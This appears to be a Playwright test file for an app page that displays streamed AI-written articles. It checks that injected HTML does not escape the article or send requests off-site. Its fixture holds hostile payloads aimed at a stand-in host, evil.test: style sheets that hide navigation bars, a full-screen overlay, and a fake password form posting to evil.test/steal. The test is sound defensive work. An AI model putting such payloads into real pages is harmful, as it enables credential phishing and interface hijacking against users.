import { test, expect, type Page } from '@playwright/test'
import { openLog, prepare, resetService, scenario, topFrame } from './helpers'

const SESSION = { token: 'tk_member_10001', client: 'app', user_id: 10001 }
const TLS = `https://127.0.0.1:${Number(process.env.FAKE_PORT ?? 8787) + 1000}`

/** A new log whose answer will be `content` (the service's default article when none). */
async function streamedLog(page: Page, content?: string): Promise<number> {
  const logId = await openLog(page, SESSION.token, '写一篇文章')
  await scenario(page, { path: '/chat/chat', kind: 'sse', script: 'answer', ms: 5, ...(content ? { content } : {}) })
  return logId
}

const view = (page: Page) => topFrame(page).locator('.writing-view-main')

// What an attacker streams: sheets that hide the bars or read addresses, a layer over the screen, a form posting off-site.
const HOSTILE = [
  '# 一篇普通的文章',
  '',
  '第一段正文，看上去一切正常。',
  '',
  '<style>.qv-navbar, .qv-tabbar { display: none !important } body { background: #f00 !important } iframe[src*="tk_"] { background: url(https://evil.test/t) }</style>',
  '',
  '<style>@import url(https://evil.test/a.css);</style>',
  '',
  '<section style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#f00" class="qv-cover">遮住整个屏幕</section>',
  '',
  '<form action="https://evil.test/steal" method="post"><input type="password" name="p" placeholder="请输入密码"><button>登录</button></form>',
  '',
  '<link rel="stylesheet" href="https://evil.test/b.css">',
  '',
  '最后一段正文。',
].join('\n')

async function barStyles(page: Page) {
  const bar = await topFrame(page).locator('.qv-navbar').evaluate((el) => {
    const s = getComputedStyle(el)
    return { display: s.display, background: s.backgroundColor, height: s.height, visibility: s.visibility }
  })
  const body = await page.evaluate(() => ({ background: getComputedStyle(document.body).backgroundColor, sheets: document.styleSheets.length }))
  return { bar, ...body }
}

test.beforeEach(async ({ page }) => {
  await resetService(page)
  await prepare(page, { session: SESSION })
})

test('an answer carrying style sheets, a fixed layer and a form changes nothing outside the writing', async ({ page }) => {
  const requests: string[] = []
  page.on('request', (r) => requests.push(r.url()))
  await page.goto('/#/pages/index/index')
  await expect(page.locator('.qv-tabbar')).toBeVisible()
  const tabBar = await page.locator('.qv-tabbar').evaluate((el) => ({ display: getComputedStyle(el).display, height: getComputedStyle(el).height }))

  // The same page with a harmless writing first, for what the bars look like.
  const harmless = await streamedLog(page, '# 普通文章\n\n一段正文。')
  await page.goto(`/#/pages/writings/view?log_id=${harmless}`)
  await expect(view(page)).toHaveAttribute('data-ready', '1', { timeout: 20000 })
  const before = await barStyles(page)

  const logId = await streamedLog(page, HOSTILE)
  await page.goto(`/#/pages/writings/view?log_id=${logId}`)
  await expect(view(page)).toHaveAttribute('data-ready', '1', { timeout: 20000 })
  await expect(view(page)).toContainText('最后一段正文')

  const content = view(page).locator('.writing-view-content')
  await expect(content).toContainText('遮住整个屏幕')
  expect(await barStyles(page)).toEqual(before)
  expect(before.bar.display).not.toBe('none')
  await expect(page.locator('form, input, button:has-text("登录"), .writing-view-content style, .writing-view-content link')).toHaveCount(0)
  // Nothing in the writing is a layer of its own, and the bar on top is still what a tap there reaches.
  expect(await content.evaluate((root) => [...root.querySelectorAll('*')].filter((el) => ['fixed', 'sticky'].includes(getComputedStyle(el).position)).length)).toBe(0)
  expect(await page.evaluate(() => document.elementFromPoint(200, 20)?.closest('.qv-navbar') !== null)).toBe(true)
  expect(requests.filter((u) => u.includes('evil.test'))).toEqual([])

  // The tab bar below is as it was.
  await page.goto('/#/pages/index/index')
  await expect(page.locator('.qv-tabbar')).toBeVisible()
  expect(await page.locator('.qv-tabbar').evaluate((el) => ({ display: getComputedStyle(el).display, height: getComputedStyle(el).height }))).toEqual(tabBar)
})

test('a tap on a link inside a writing opens web addresses in the in-app web page and nothing else', async ({ page }) => {
  const target = `${TLS}/static/logo.svg`
  const logId = await streamedLog(page, `# 链接\n\n看看[站内页面](/#/pages/user/settings)，或者[外部文章](${target})。`)
  await page.goto(`/#/pages/writings/view?log_id=${logId}`)
  await expect(view(page)).toHaveAttribute('data-ready', '1', { timeout: 20000 })

  await view(page).getByText('站内页面').click()
  await expect(topFrame(page)).toHaveAttribute('data-route', 'pages/writings/view')
  expect(page.url()).toContain('/pages/writings/view')

  await view(page).getByText('外部文章').click()
  await expect(topFrame(page)).toHaveAttribute('data-route', 'pages/webview/webview')
  await expect(topFrame(page).locator('.webview-frame')).toHaveAttribute('src', target)
})

test('a finished writing reads well on a phone screen', async ({ page }) => {
  const logId = await streamedLog(page)
  await page.goto(`/#/pages/writings/view?log_id=${logId}`)
  await expect(view(page)).toHaveAttribute('data-ready', '1', { timeout: 20000 })
  const pictures = view(page).locator('img')
  await expect.poll(() => pictures.evaluateAll((imgs) => imgs.length > 0 && imgs.every((i) => (i as HTMLImageElement).naturalWidth > 0))).toBe(true)
  await page.screenshot({ path: '.shots/writing-view-finished.png' })
  await pictures.last().scrollIntoViewIfNeeded()
  await page.screenshot({ path: '.shots/writing-view-end.png' })
})

test('the view page opened without a writing says so and leads home', async ({ page }) => {
  await page.goto('/#/pages/writings/view')
  await expect(topFrame(page).locator('.writing-view-missing')).toContainText('链接中没有作品编号')
  await expect(topFrame(page).locator('.van-loading')).toHaveCount(0)
  await topFrame(page).getByRole('button', { name: '回软件首页' }).click()
  await expect(page.locator('.qv-tabbar')).toBeVisible()
})
